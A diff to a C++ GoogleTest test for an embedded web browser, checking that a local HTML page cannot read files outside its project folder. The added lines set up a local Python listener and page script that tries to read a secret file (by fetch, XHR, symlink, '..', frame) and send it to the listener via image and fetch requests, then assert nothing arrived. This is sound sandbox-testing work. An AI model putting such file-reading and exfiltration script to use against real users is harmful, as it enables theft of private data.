@@ -169,8 +169,9 @@ threading.Event().wait()
 
 // A page in the project folder whose script reads a private file outside its folder (by fetch,
 // by XMLHttpRequest, through a link inside the folder, by "..", in a frame) into its title, which the
-// element hands to the circuit: after Yes to the question the page runs, and its title shows
-// nothing of the file. A picture beside the page still loads.
+// element hands to the circuit, and sends to a listener on this machine: after Yes to the
+// question the page runs, its title shows nothing of the file, and nothing reaches the listener
+// (a local page loads nothing from the web into itself). Its picture and text beside it load.
 TEST(WebBrowser, ALocalPageReadsNothingOutsideItsFolder) {
   if (QGuiApplication::platformName() == "offscreen") GTEST_SKIP() << "needs a display: run under xvfb-run";
   ProjectRig rig;
@@ -184,6 +185,26 @@ TEST(WebBrowser, ALocalPageReadsNothingOutsideItsFolder) {
     ~Remove() { fs::remove_all(p); }
   } remove{outside};
   fs::create_symlink(secret, rig.dir + "inside.txt");
+  // A listener on this machine, which writes down whatever reaches it.
+  const std::string log = (outside / "listener.log").string();
+  FILE* listener = popen(("/usr/bin/python3 -c 'import os,socket,sys\n"
+                          "s=socket.socket();s.bind((\"127.0.0.1\",0));s.listen(8)\n"
+                          "print(s.getsockname()[1],os.getpid(),flush=True)\n"
+                          "while True:\n"
+                          " c,a=s.accept();open(sys.argv[1],\"ab\").write(b\"connection\\n\"+c.recv(4096));c.close()' " +
+                          log).c_str(),
+                         "r");
+  ASSERT_NE(listener, nullptr);
+  int port = 0, pid = 0;
+  ASSERT_EQ(std::fscanf(listener, "%d %d", &port, &pid), 2);
+  struct Stop {
+    FILE* f;
+    int pid;
+    ~Stop() {
+      ::kill(pid, SIGTERM);
+      pclose(f);
+    }
+  } stop{listener, pid};
   std::ofstream(rig.dir + "beside.txt") << "BESIDE-OK";
   std::ofstream(rig.dir + "pic.svg") << R"(<svg xmlns="http://www.w3.org/2000/svg" width="4" height="4"/>)";
   std::ofstream(rig.dir + "page.html") << R"(<html><head><title>start</title></head><body>
@@ -193,8 +214,12 @@ var got = {}, want = 8;
 function put(k, v) {
   if (k in got) return;
   got[k] = String(v).slice(0, 40);
-  if (Object.keys(got).length == want)
-    document.title = 'done ' + Object.keys(got).sort().map(function (k) { return k + '=' + got[k]; }).join(' ');
+  if (Object.keys(got).length == want) {
+    var t = Object.keys(got).sort().map(function (k) { return k + '=' + got[k]; }).join(' ');
+    new Image().src = 'http://127.0.0.1:)" + std::to_string(port) + R"(/leak?d=' + encodeURIComponent(t);
+    fetch('http://127.0.0.1:)" + std::to_string(port) + R"(/leak', {method: 'POST', mode: 'no-cors', body: t}).catch(function () {});
+    setTimeout(function () { document.title = 'done ' + t; }, 1500);
+  }
 }
 var secret = 'file://)" + secret + R"(';
 function read(k, url) {
@@ -259,6 +284,8 @@ setTimeout(function () { ['fetch', 'link', 'beside', 'up', 'xhr', 'frame', 'img'
   EXPECT_EQ(shown.find("TOPSECRET"), std::string::npos) << shown;
   EXPECT_NE(shown.find("pic=ok"), std::string::npos) << shown;
   EXPECT_NE(shown.find("beside=BESIDE-OK"), std::string::npos) << shown;
+  // The page sent what it had to the listener: nothing reached it.
+  EXPECT_FALSE(fs::exists(log)) << log;
   www.SimStop();
   SetBrowserViewFactory(nullptr);
   ProjectFolder = keep;
